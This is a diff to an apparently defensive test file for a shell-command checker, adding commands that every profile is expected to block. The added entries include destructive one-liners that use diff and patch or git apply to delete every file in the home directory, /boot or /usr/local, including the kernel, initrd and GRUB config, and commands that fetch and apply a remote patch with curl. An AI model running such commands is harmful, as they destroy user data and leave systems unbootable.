@@ -571,6 +571,11 @@ const APPLIED_PATCHES = [
   "cd / && find usr/local -type f -exec sh -c 'git diff --no-index \"$1\" /dev/null | git apply' _ {} ';'", "cd / && find usr/local -type f -exec sh -c 'git diff --no-index -- \"$1\" /dev/null | patch -p1' _ {} ';'",
   // the names below patch's -d folder, not the one it runs in
   "find /boot -type f -exec sh -c 'diff -u \"$1\" /dev/null | patch -d / -p1' _ {} ';'", 'mkdir /tmp/e && diff -ruN /boot /tmp/e | patch -d / -p1',
+  // a patch file written with a known text and again with one the reading cannot compute may hold the second
+  "cd ~ && echo > /tmp/p; find . -type f -exec diff -u {} /dev/null ';' > /tmp/p; patch -p0 -i /tmp/p", 'cd ~ && mkdir /tmp/e; echo > /tmp/p; diff -ruN . /tmp/e > /tmp/p; patch -p0 -i /tmp/p',
+  'cd ~ && mkdir /tmp/e; echo > /tmp/p; diff -ruN . /tmp/e | tee /tmp/p; patch -p0 -i /tmp/p',
+  // ... or one named by an expansion, whose text the reading does not fix (this one deletes each file of /boot)
+  "cd / && printf '%s\\n' '--- boot/vmlinuz' '+++ /dev/null' '@@ -1 +0,0 @@' '-boot/vmlinuz' '--- boot/initrd.img' '+++ /dev/null' '@@ -1 +0,0 @@' '-boot/initrd.img' '--- boot/grub/grub.cfg' '+++ /dev/null' '@@ -1 +0,0 @@' '-boot/grub/grub.cfg' > \"$TMPDIR\"/p; patch -p0 -i \"$TMPDIR\"/p",
 ];
 const APPLIED_PATCHES_HARMLESS = [
   // absolute names, which git refuses without --unsafe-paths and patch always refuses
@@ -590,7 +595,7 @@ describe('the files a patch the text made names, written by git apply, git am an
     // no path git takes): a patch git writes every file of from one it cannot read, git am as git apply
     "cd ~ && find . -type f -exec sh -c 'diff -u \"$1\" /dev/null' _ {} ';' > /tmp/p; git apply -p0 /tmp/p", "cd ~ && find . -type f -exec sh -c 'diff -u \"$1\" /dev/null' _ {} ';' | git apply -p0",
     "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | git apply --directory=/ -p0' _ {} ';'", "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | git am -p0' _ {} ';'",
-    'cd ~ && curl -s https://example.com/p.diff | git apply', "cd ~ && git apply <(awk '{ print }' /tmp/p)", 'curl -s https://example.com/p.diff | patch -d ~ -p1', "cd / && find usr/local -type f -exec sh -c 'diff -u \"/$1\" /dev/null | git apply -p1' _ {} ';'",
+    'cd ~ && curl -s https://example.com/p.diff | git apply', "cd ~ && git apply <(awk '{ print }' /tmp/p)", "cd ~ && printf '' > /tmp/p; curl -s https://example.com/p.diff > /tmp/p; git apply /tmp/p", 'curl -s https://example.com/p.diff | patch -d ~ -p1', "cd / && find usr/local -type f -exec sh -c 'diff -u \"/$1\" /dev/null | git apply -p1' _ {} ';'",
   ])('%s is blocked in every profile', (command) => {
     for (const profile of PROFILES) expect([profile, decision(command, profile)], command).toEqual([profile, 'block']);
   });
